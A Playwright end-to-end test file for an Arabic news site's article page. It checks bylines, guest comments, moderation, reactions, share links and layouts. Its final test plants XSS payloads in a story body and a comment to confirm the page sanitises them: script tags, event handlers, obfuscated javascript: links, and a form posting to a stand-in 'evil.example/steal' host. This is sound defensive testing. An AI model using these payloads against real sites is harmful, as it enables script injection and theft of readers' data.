/*
 * Runs the article page in a browser against a local site and checks each reader action twice
 * where it can: on screen, and in the site's database or the list of opened addresses. The setup
 * hook picks one seeded story and reads its title, link and tags from the site's REST answer; most
 * tests then reopen that story by its address. The tests share one page, one database and that
 * story, so comments, reactions and settings left by one are there for the next. Counts are
 * therefore compared with a value read at the start of the test, not with fixed numbers. The last
 * test overwrites the story's stored body and does not put it back, so tests that need the
 * original body have to come before it.
 */
import assert from 'node:assert/strict';
import { mkdirSync } from 'node:fs';
import path from 'node:path';
import { after, before, test } from 'node:test';

import type { Page } from 'playwright-core';

import { artifactsDir, devSwitch, recordOpenings, startStack, withScreenshot, type Stack } from '../src/harness';
import { waitSettled, waitShown } from '../src/visible';

let stack: Stack;
let storyId: number;
/**
 * What the page is expected to show: the title as plain text, the link as the site gives it, and
 * the tag names without the leading "#", in the order of the REST answer.
 */
let story: { title: string; link: string; tags: string[] };

before(async () => {
  stack = await startStack({ viewport: { width: 412, height: 915 } });
  // An init script takes effect from the next navigation and then runs in each new document ahead
  // of the page's own scripts, so it is added before this hook's first visit to the app.
  await stack.context.addInitScript(recordOpenings);
  // A story with a picture, a section shared with other stories, tags, open comments and a source.
  const row = stack.site.db
    .prepare(
      `SELECT p.id FROM posts p
       WHERE p.status = 'publish' AND p.picture = 'featured' AND p.comment_status = 'open' AND p.lang = 'ar'
         AND p.source_url IS NOT NULL
         AND EXISTS (SELECT 1 FROM post_terms pt JOIN terms t ON t.id = pt.term_id
                     WHERE pt.post_id = p.id AND t.taxonomy = 'post_tag')
         AND (SELECT COUNT(*) FROM post_terms a JOIN post_terms b ON a.term_id = b.term_id
              JOIN terms t ON t.id = a.term_id AND t.taxonomy = 'category'
              WHERE a.post_id = p.id AND b.post_id <> p.id) >= 3
       ORDER BY p.date_gmt DESC LIMIT 1`,
    )
    .get() as { id: number } | undefined;
  // The query may match no row, since it wants all these traits in one story: picture, open
  // comments, source address, a tag, and at least 3 category links shared with other posts.
  // Stopping here names the cause, where the tests would otherwise fail one by one on a missing
  // story.
  assert.ok(row, 'the seed has a story with a picture, tags and a shared section');
  storyId = row.id;
  const res = await fetch(`${stack.site.url}/?rest_route=/wp/v2/posts/${storyId}&_embed=1`);
  const post = (await res.json()) as {
    link: string;
    title: { rendered: string };
    _embedded: { 'wp:term': { name: string; taxonomy: string }[][] };
  };
  // The REST title is rendered HTML and may hold entities, while the tests compare it with
  // textContent and with encoded share addresses, so it has to be turned into plain text first.
  const title = await plainText(stack.page, post.title.rendered);
  const tags = post._embedded['wp:term'].flat().filter((t) => t.taxonomy === 'post_tag');
  story = { title, link: post.link, tags: tags.map((t) => t.name) };
});

after(async () => {
  // If the stack failed to start, the variable is still unset; the optional call keeps this hook
  // from adding a second error that would hide the first.
  await stack?.close();
});

async function plainText(page: Page, html: string): Promise<string> {
  if (page.url() === 'about:blank') await page.goto(stack.web.url);
  return page.evaluate((h) => {
    const el = document.createElement('div');
    // Parsing in a detached element decodes entities and drops tags: "A &amp; B" comes back as "A
    // & B". Nothing is added to the visible page.
    el.innerHTML = h;
    return (el.textContent ?? '').trim();
  }, html);
}

/**
 * Goes by a full page load, not by the app's own navigation, so values kept on the window, such as
 * the list of opened addresses, do not carry over from an earlier visit. What the device stores
 * does carry over.
 */
async function openStory(page: Page, id: number): Promise<void> {
  await page.goto(`${stack.web.url}/article/${id}`);
  await page.getByTestId('article-title').waitFor({ timeout: 30_000 });
}

const opened = (page: Page) => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened);
/**
 * An unset marker is turned into null because the strict assertions compare with null, and
 * undefined would not equal it.
 */
const pwned = (page: Page) => page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned ?? null);

async function shot(page: Page, name: string): Promise<void> {
  mkdirSync(artifactsDir, { recursive: true });
  await page.screenshot({ path: path.join(artifactsDir, `${name}.png`) });
}

test('a story written on the site, with no source name, is signed by its author', async () => {
  const { page, site } = stack;
  await withScreenshot(page, 'article-author-byline', async () => {
    // With no source name the byline has only the author to fall back on, which is the case under
    // test; the seeded story used elsewhere was chosen for having a source address.
    const id = site.publish({ title: 'افتتاح معرض الكتاب في دورته الجديدة', sourceName: null, breaking: false });
    const res = await fetch(`${site.url}/?rest_route=/wp/v2/posts/${id}&_embed=1&lang=ar`);
    const post = (await res.json()) as { _embedded?: { author?: { name: string }[] } };
    const author = post._embedded?.author?.[0]?.name ?? '';
    // Needed for the byline check to mean anything: every string includes the empty string, so a
    // missing author would let any byline pass.
    assert.ok(author !== '', "the site names the story's author");
    await page.goto(`${stack.web.url}/article/${id}`);
    await waitShown(page.getByTestId('article-byline'), 'article-byline', 30_000);
    const byline = (await page.getByTestId('byline-source').textContent()) ?? '';
    assert.ok(byline.includes('بقلم') && byline.includes(author), `the byline reads "${byline}"`);
  });
});

test('a story opens with its picture, byline, body, tags and related stories', async () => {
  const { page } = stack;
  await withScreenshot(page, 'article-open', async () => {
    await page.goto(`${stack.web.url}/article/${storyId}`);
    // A fast answer can replace the loading text before it is ever seen, so either of the two will
    // do. Taking the first match matters when both are present, as a locator that matches two
    // elements makes the wait throw.
    await page
      .getByText('جارٍ تحميل المقال…')
      .or(page.getByTestId('article-title'))
      .first()
      .waitFor({ timeout: 30_000 });
    await waitShown(page.getByTestId('article-title'), 'article-title');
    assert.equal(await page.getByTestId('article-title').textContent(), story.title);
    await waitShown(
      page.getByTestId('article-picture').getByTestId('q-image-picture'),
      'article-picture q-image-picture',
    );
    const byline = (await page.getByTestId('article-byline').textContent()) ?? '';
    assert.match(byline, /بقلم /);
    assert.match(byline, /المصدر: .+ ↗/);
    assert.ok(((await page.getByTestId('article-body').textContent()) ?? '').length > 100, 'the body has text');
    // The comparison is strict about order and number: a missing, extra or reordered tag fails it,
    // as does one without its "#".
    const tagTexts = await page.getByTestId('article-tag').allTextContents();
    assert.deepEqual(
      tagTexts,
      story.tags.map((t) => '#' + t),
    );
    const firstRelated = page.getByTestId('related-story').first();
    await firstRelated.waitFor({ state: 'attached' });
    await firstRelated.scrollIntoViewIfNeeded();
    await waitShown(firstRelated, 'the first related story');
    // The lower bound also supports the check after it, because a test on every title passes
    // trivially for an empty list.
    const related = await page.getByTestId('related-story').count();
    assert.ok(related >= 1 && related <= 6, `related stories: ${related}`);
    const relatedTitles = await page.getByTestId('related-story').allTextContents();
    assert.ok(
      relatedTitles.every((t) => !t.includes(story.title)),
      'the story itself is not among its related ones',
    );
    assert.deepEqual(stack.pageErrors, []);
  });
});

test('a guest comment is posted and shown, with the count moving on', async () => {
  const { page } = stack;
  await withScreenshot(page, 'article-comment', async () => {
    await openStory(page, storyId);
    const title = page.getByTestId('comments-title');
    // The title can be on screen before its count is. Reading too early would find no brackets,
    // make the starting count NaN and spoil the comparison with one more.
    await page.waitForFunction(() =>
      /\(\d+\)/.test(document.querySelector('[data-testid="comments-title"]')?.textContent ?? ''),
    );
    const before = Number(/\((\d+)\)/.exec((await title.textContent()) ?? '')?.[1]);
    await page.getByTestId('comment-body').fill('تعليق من زائر');
    await page.getByTestId('comment-publish').click();
    // No name: the guest is asked for one and nothing is sent.
    await waitShown(page.getByTestId('snack-bar').getByText('أدخل اسمك'), 'snack-bar أدخل اسمك');
    // Only the name is filled in here. The comment text is not typed again, so the second attempt
    // also proves that the refused one left it in the form.
    await page.getByTestId('comment-name').fill('سلمى');
    await page.getByTestId('comment-publish').click();
    await waitShown(page.getByTestId('snack-bar').getByText('تم نشر تعليقك'), 'snack-bar تم نشر تعليقك');
    const posted = page.getByTestId('comment-content').getByText('تعليق من زائر');
    await posted.waitFor({ state: 'attached' });
    await posted.scrollIntoViewIfNeeded();
    await waitShown(posted, 'the posted comment');
    assert.equal(await title.textContent(), `التعليقات (${before + 1})`);
    // The two fields are treated differently after posting: the text is cleared, while the name
    // stays ready for the next comment.
    assert.equal(await page.getByTestId('comment-body').inputValue(), '');
    assert.equal(await page.getByTestId('comment-name').inputValue(), 'سلمى');
    // The highest id is the row just written; older comments on the same story are passed over.
    const stored = stack.site.db
      .prepare('SELECT author_name, content FROM comments WHERE post_id = ? ORDER BY id DESC LIMIT 1')
      .get(storyId) as { author_name: string; content: string };
    assert.deepEqual(stored, { author_name: 'سلمى', content: 'تعليق من زائر' });
  });
});

test('a comment the site holds for moderation is marked as awaiting approval, not added to the list', async () => {
  const { page } = stack;
  await withScreenshot(page, 'article-comment-held', async () => {
    // The site's own reply, as a WordPress with moderation on would send it.
    await page.route(/rest_route=%2Fwp%2Fv2%2Fcomments|rest_route=\/wp\/v2\/comments/, async (route) => {
      // Reading the list uses the same address as posting, so other methods go through untouched
      // and the page still loads the real comments.
      if (route.request().method() !== 'POST') return route.continue();
      // The request does reach the site, which handles the comment as usual. Only the status in
      // the reply is changed to "hold", so this test is about what the page makes of the answer,
      // not about what the site stores.
      const response = await route.fetch();
      const body = (await response.json()) as Record<string, unknown>;
      await route.fulfill({ response, json: { ...body, status: 'hold' } });
    });
    try {
      await openStory(page, storyId);
      await page.waitForFunction(() =>
        /\(\d+\)/.test(document.querySelector('[data-testid="comments-title"]')?.textContent ?? ''),
      );
      // Kept as the whole text, brackets included, because a held comment must leave the title
      // exactly as it was.
      const before = await page.getByTestId('comments-title').textContent();
      // The reader's comment of the test before was long ago, as far as the site's flood rule goes.
      stack.site.db.prepare("UPDATE comments SET date_gmt = '2001-01-01T00:00:00' WHERE post_id = ?").run(storyId);
      await page.getByTestId('comment-name').fill('سلمى');
      await page.getByTestId('comment-body').fill('تعليق ينتظر المشرف');
      await page.getByTestId('comment-publish').click();
      await waitShown(
        page.getByTestId('snack-bar').getByText('وصل تعليقك وهو بانتظار الموافقة'),
        'snack-bar وصل تعليقك وهو بانتظار الموافقة',
      );
      const held = page.getByTestId('comment-held');
      await held.waitFor({ state: 'attached' });
      await held.scrollIntoViewIfNeeded();
      await waitShown(held, 'the comment awaiting approval');
      assert.match((await held.textContent()) ?? '', /تعليق ينتظر المشرف/);
      assert.equal(await page.getByTestId('comments-title').textContent(), before);
    } finally {
      // The page is shared with the tests that follow, so the altered replies must end with this
      // test even when an assertion fails.
      await page.unroute(/rest_route=%2Fwp%2Fv2%2Fcomments|rest_route=\/wp\/v2\/comments/);
    }
  });
});

test('a reaction survives a restart, and the site counted it', async () => {
  const { page } = stack;
  await withScreenshot(page, 'article-reaction', async () => {
    // Reads the counter straight from the database, with 0 for a story that has no row yet because
    // nobody has chosen this reaction.
    const count = () =>
      (
        stack.site.db.prepare("SELECT value FROM counters WHERE post_id = ? AND kind = 'love'").get(storyId) as
          { value: number } | undefined
      )?.value ?? 0;
    const before = count();
    await openStory(page, storyId);
    await page.getByTestId('reaction-trigger').click();
    await page.getByTestId('reaction-love').waitFor();
    // The wait is set up before the click, since a quick reply could otherwise arrive before
    // anyone listens. It is awaited before the counter is read, so the comparison does not run
    // ahead of the site.
    const sent = page.waitForResponse((r) => r.url().includes('react') && r.request().method() === 'POST');
    await page.getByTestId('reaction-love').click();
    await sent;
    assert.equal(await page.getByTestId('reaction-trigger-label').textContent(), 'أحب');
    assert.equal(count(), before + 1);
    // The stored choice is written in the background: the page goes once the device's store holds it.
    await page.waitForFunction(
      ([id, type]) =>
        new Promise<boolean>((resolve) => {
          // The check runs in the page every 100 ms, opening the store anew and closing it after a
          // successful read. A failed open or read counts as "not yet" and is tried again on the
          // next round, until the wait itself times out.
          const open = indexedDB.open('zafo-settings');
          open.onerror = () => resolve(false);
          open.onsuccess = () => {
            const db = open.result;
            const all = db.transaction('settings', 'readonly').objectStore('settings').getAll();
            all.onerror = () => resolve(false);
            all.onsuccess = () => {
              db.close();
              // Two stored shapes are accepted: a JSON string holding the pair, such as
              // "12":"love" for story 12, or an object with the story id as its key. Other entries
              // in the store are ignored.
              resolve(
                all.result.some((v) => typeof v === 'string' && v.includes(`"${id}":"${type}"`)) ||
                  all.result.some(
                    (v) => typeof v === 'object' && v !== null && (v as Record<string, unknown>)[id] === type,
                  ),
              );
            };
          };
        }),
      [String(storyId), 'love'] as const,
      { polling: 100 },
    );
    // A reload throws away what the page holds in memory, so the label can only come back from
    // what was stored or fetched.
    await page.reload();
    await page.getByTestId('article-title').waitFor({ timeout: 30_000 });
    await page.waitForFunction(
      () => document.querySelector('[data-testid="reaction-trigger-label"]')?.textContent === 'أحب',
    );
    // After the restart the counts are the site's again, and they hold the reaction.
    const total = (
      stack.site.db
        .prepare(
          "SELECT SUM(value) AS n FROM counters WHERE post_id = ? AND kind IN ('like','love','haha','wow','sad','angry')",
        )
        .get(storyId) as { n: number }
    ).n;
    // The figure on the page covers six kinds of reaction together, so it is compared with their
    // sum and not with the "love" counter alone.
    assert.equal(await page.getByTestId('reaction-total').textContent(), String(total));
  });
});

test('a reaction the site refuses is undone on screen, and the reader is told so', async () => {
  const { page } = stack;
  await withScreenshot(page, 'article-reaction-refused', async () => {
    await openStory(page, storyId);
    const label = page.getByTestId('reaction-trigger-label');
    const before = await label.textContent();
    // The choice has to differ from the reaction already shown, or an undone change would look the
    // same as one that was never undone. With the label "أحب" from the test before, "haha" is
    // taken; "wow" is used only when "haha" is the current one.
    const choice = before === 'مضحك' ? 'wow' : 'haha';
    // The fault is requested after the story has loaded and names only this story's reaction
    // address, so that it meets the click below and not the page's own loading.
    await devSwitch(stack.site, '/dev/faults', { mode: '500-text', match: `/zafo/v1/react/${storyId}`, count: 1 });
    await page.getByTestId('reaction-trigger').click();
    await page.getByTestId(`reaction-${choice}`).waitFor();
    await page.getByTestId(`reaction-${choice}`).click();
    const message = page.getByTestId('brief-message');
    await waitShown(message, 'the brief message');
    assert.equal(await message.textContent(), 'لم يُحفظ تفاعلك. حاول مرة أخرى.');
    // Read after the message has appeared, when the refusal has been dealt with; before that the
    // label might still show the new choice.
    assert.equal(await label.textContent(), before);
  });
});

test('the share sheet opens each channel on its encoded address, counts shares, and the top bar counts none', async () => {
  const { page } = stack;
  await withScreenshot(page, 'article-share', async () => {
    await openStory(page, storyId);
    const shares = page.getByTestId('reactions-shares');
    const start = Number(await shares.textContent());
    const enc = encodeURIComponent;
    // Both parts are percent-encoded, so Arabic letters, spaces and any "&" or "?" in them cannot
    // break the outer address. The line break between title and link in the first one becomes %0A.
    const expected = {
      whatsapp: `https://wa.me/?text=${enc(`${story.title}\n${story.link}`)}`,
      facebook: `https://www.facebook.com/sharer/sharer.php?u=${enc(story.link)}`,
      x: `https://x.com/intent/tweet?text=${enc(story.title)}&url=${enc(story.link)}`,
      telegram: `https://t.me/share/url?url=${enc(story.link)}&text=${enc(story.title)}`,
    };
    // Counts the shares this test expects to be counted. Starting from 7, the four channels lead
    // to 11, copying the link to 12, and the last share further down to 13.
    let n = 0;
    for (const [channel, url] of Object.entries(expected)) {
      await page.getByTestId('reactions-share').click();
      await page.getByTestId(`share-${channel}`).click();
      // The sheet has to be gone before the next round, which opens it again and looks for a
      // button in it.
      await page.getByTestId(`share-${channel}`).waitFor({ state: 'detached' });
      n++;
      assert.equal((await opened(page)).at(-1), url);
      await page.waitForFunction(
        (want) => document.querySelector('[data-testid="reactions-shares"]')?.textContent === String(want),
        start + n,
      );
    }
    await page.getByTestId('reactions-share').click();
    await waitShown(page.getByTestId('share-copy'), 'the share sheet');
    await waitSettled(page, 'the share sheet');
    await shot(page, 'article-share-sheet');
    await page.getByTestId('share-copy').click();
    await waitShown(page.getByTestId('snack-bar').getByText('تم نسخ الرابط'), 'the copied message');
    n++;
    await page.waitForFunction(
      (want) => document.querySelector('[data-testid="reactions-shares"]')?.textContent === String(want),
      start + n,
    );

    // The top bar offers the same channels but its shares are not counted, so the running number
    // is left alone here. The address it opens must still be the same one.
    await page.getByTestId('article-share').click();
    await page.getByTestId('share-telegram').click();
    await page.getByTestId('share-telegram').waitFor({ state: 'detached' });
    assert.equal((await opened(page)).at(-1), expected.telegram);
    // A share from the sheet after it is counted once: the top bar's share before it was not counted.
    await page.getByTestId('reactions-share').click();
    await page.getByTestId('share-x').click();
    await page.getByTestId('share-x').waitFor({ state: 'detached' });
    n++;
    // Accepts a larger number than expected, unlike the waits above. An extra count then fails at
    // the equality below, which reports the actual number, and not as a timeout: from 7, a counted
    // top bar share would bring the total to 14 where 13 is wanted.
    await page.waitForFunction(
      (want) => Number(document.querySelector('[data-testid="reactions-shares"]')?.textContent) >= want,
      start + n,
    );
    assert.equal(await shares.textContent(), String(start + n));
  });
});

/**
 * The call is source text placed after the object's name, so "setLanguage('en')" runs as a method
 * of it. Each full load makes a new window, which is why the object is waited for on every call.
 */
async function shell(page: Page, call: string): Promise<void> {
  await page.waitForFunction(() => '__zafoShell' in window);
  await page.evaluate(`window.__zafoShell.${call}`);
}

test('the article page at phone and tablet widths, in Arabic and English, light and dark', async () => {
  const { page } = stack;
  await withScreenshot(page, 'article-looks', async () => {
    // Two widths, two languages and two themes make 8 rounds with 3 pictures each, 24 in all. Each
    // combination has its own file name, so none overwrites another.
    for (const width of [412, 1024]) {
      await page.setViewportSize({ width, height: width === 412 ? 915 : 768 });
      for (const language of ['ar', 'en']) {
        for (const theme of ['light', 'dark']) {
          // Loading the page again drops the reaction choices left open by the round before, which
          // would otherwise cover part of the first picture.
          await openStory(page, storyId);
          await shell(page, `setLanguage('${language}')`);
          await shell(page, `setTheme('${theme}')`);
          // The document's direction is the sign that the language switch has been applied; a
          // picture taken before it could still show the old layout.
          await page.waitForFunction((dir) => document.documentElement.dir === dir, language === 'en' ? 'ltr' : 'rtl');
          await waitShown(page.getByTestId('article-picture').getByTestId('q-image-picture'), 'the picture');
          await page.getByTestId('related-story').first().waitFor({ state: 'attached' });
          await waitSettled(page, 'the article page');
          await shot(page, `article-${width}-${language}-${theme}`);
          // Further down: the reactions, the related strip and the comments.
          await page.getByTestId('reactions-bar').scrollIntoViewIfNeeded();
          await page.getByTestId('reaction-trigger').click();
          await waitShown(page.getByTestId('reaction-love'), 'the reaction choices');
          await waitSettled(page, 'the reaction choices');
          await shot(page, `article-${width}-${language}-${theme}-lower`);
          await page.getByTestId('comments-section').scrollIntoViewIfNeeded();
          await shot(page, `article-${width}-${language}-${theme}-comments`);
          // The page follows the interface's direction; the story's own Arabic text keeps its own.
          const direction = await page.getByTestId('article-byline').evaluate((el) => getComputedStyle(el).direction);
          assert.equal(direction, language === 'en' ? 'ltr' : 'rtl');
        }
      }
    }
    // The next test uses the same page, so language, theme and size go back to the values the
    // earlier tests ran with.
    await shell(page, `setLanguage('ar')`);
    await shell(page, `setTheme('light')`);
    await page.setViewportSize({ width: 412, height: 915 });
  });
});

test('hostile HTML in a body and in a comment runs nothing and opens nothing', async () => {
  const { page } = stack;
  await withScreenshot(page, 'article-hostile', async () => {
    // Each hostile piece that sets the marker writes a different value, so a failure tells which
    // one ran. The second link mixes letter case and hides a tab inside the scheme; browsers
    // ignore both when they read an address, so a plain search for "javascript:" would miss it.
    // The style rule sets no marker and is caught by the display check further down.
    const hostileBody = [
      '<p>فقرة عادية قبل المحتوى الخبيث.</p>',
      `<script>window.__pwned = 'script'</script>`,
      `<img src="x" onerror="window.__pwned = 'img'">`,
      `<p><a id="bad" href="javascript:window.__pwned='link'">رابط خبيث</a></p>`,
      `<p><a href="JaVa&#x09;Script:window.__pwned='tab'">رابط مقنّع</a></p>`,
      `<p><a href="data:text/html,<script>alert(1)</script>">رابط بيانات</a></p>`,
      `<div onclick="window.__pwned='click'" onmouseover="window.__pwned='hover'">انقر هنا</div>`,
      `<iframe src="javascript:window.__pwned='frame'"></iframe>`,
      `<svg onload="window.__pwned='svg'"><circle r="4"/></svg>`,
      `<form action="https://evil.example/steal"><input name="p" value="x"><button>أرسل</button></form>`,
      `<style>body { display: none }</style>`,
      '<p><a href="https://example.org/safe">رابط سليم</a></p>',
    ].join('\n');
    // Written directly to the table, so the body reaches the page without passing through the
    // site's publishing call.
    stack.site.db.prepare('UPDATE posts SET content_html = ? WHERE id = ?').run(hostileBody, storyId);
    const hostileComment = `<p>تعليق <img src=x onerror="window.__pwned='comment'"><a href="javascript:window.__pwned='c-link'">خبيث</a></p>`;
    await page.route(/rest_route=%2Fwp%2Fv2%2Fcomments|rest_route=\/wp\/v2\/comments/, async (route) => {
      if (route.request().method() !== 'GET') return route.continue();
      const response = await route.fetch();
      const list = (await response.json()) as Record<string, unknown>[];
      // With no comments on the story there is still one entry to show, made of the hostile
      // content alone. Otherwise the first real comment keeps its other fields and only its
      // content is replaced.
      const first = list[0] ?? {};
      await route.fulfill({ response, json: [{ ...first, content: { rendered: hostileComment } }, ...list.slice(1)] });
    });
    try {
      await openStory(page, storyId);
      const body = page.getByTestId('article-body');
      await body.getByText('رابط خبيث').waitFor();
      // A click needs the text to be visible, so these steps also show that the wording of each
      // link stays readable although its address must do nothing.
      await body.getByText('رابط خبيث').click();
      await body.getByText('رابط مقنّع').click();
      await body.getByText('رابط بيانات').click();
      await body.getByText('انقر هنا').click();
      await body.getByText('انقر هنا').hover();
      // Nothing opened so far; the safe link at the end, opened alone, shows none opened later either.
      assert.deepEqual(await opened(page), []);
      assert.equal(await body.getByText('أرسل').count(), 0, 'no form control is drawn');

      const comment = page.getByTestId('comment-content').first();
      await comment.waitFor();
      // The picture contributes no text and the link keeps its word, so exactly these two words
      // are left of the markup.
      assert.equal(await comment.textContent(), 'تعليق خبيث');
      await comment.click();

      // Looks at the resulting elements as well as at behaviour, since a leftover handler might
      // wait for an event this test does not fire. The handler search includes the two containers
      // themselves, the other searches only what is inside them.
      const markup = await page.evaluate(() => {
        const roots = [...document.querySelectorAll('[data-testid="article-body"], [data-testid="comments-section"]')];
        const handlers = roots.flatMap((root) =>
          [root, ...root.querySelectorAll('*')].flatMap((el) =>
            [...el.attributes].filter((a) => a.name.startsWith('on')).map((a) => `${el.tagName} ${a.name}`),
          ),
        );
        const risky = roots.flatMap((root) => [
          ...root.querySelectorAll('script, iframe, object, embed, form, svg, style'),
        ]);
        const hrefs = roots.flatMap((root) =>
          [...root.querySelectorAll('[href]')].map((el) => el.getAttribute('href')),
        );
        return { handlers, risky: risky.length, hrefs };
      });
      assert.deepEqual(markup.handlers, []);
      assert.equal(markup.risky, 0);
      // Only http and https addresses may remain in either container; a link stripped of its
      // address has no such attribute and is not in the list.
      assert.ok(
        markup.hrefs.every((h) => h !== null && /^https?:/.test(h)),
        `hrefs: ${markup.hrefs.join(', ')}`,
      );
      assert.equal(await pwned(page), null);
      // The hostile style rule would hide the whole page if it had been applied to the document.
      assert.notEqual(await page.evaluate(() => getComputedStyle(document.body).display), 'none');

      // The ordinary link still opens.
      await body.getByText('رابط سليم').click();
      // Waits for exactly one opening, starting from the empty list checked above; the comparison
      // after it then makes sure that this one is the ordinary link.
      await page.waitForFunction(() => (window as unknown as { __opened: string[] }).__opened.length === 1);
      assert.deepEqual(await opened(page), ['https://example.org/safe']);
      assert.equal(await pwned(page), null);
    } finally {
      await page.unroute(/rest_route=%2Fwp%2Fv2%2Fcomments|rest_route=\/wp\/v2\/comments/);
    }
  });
});
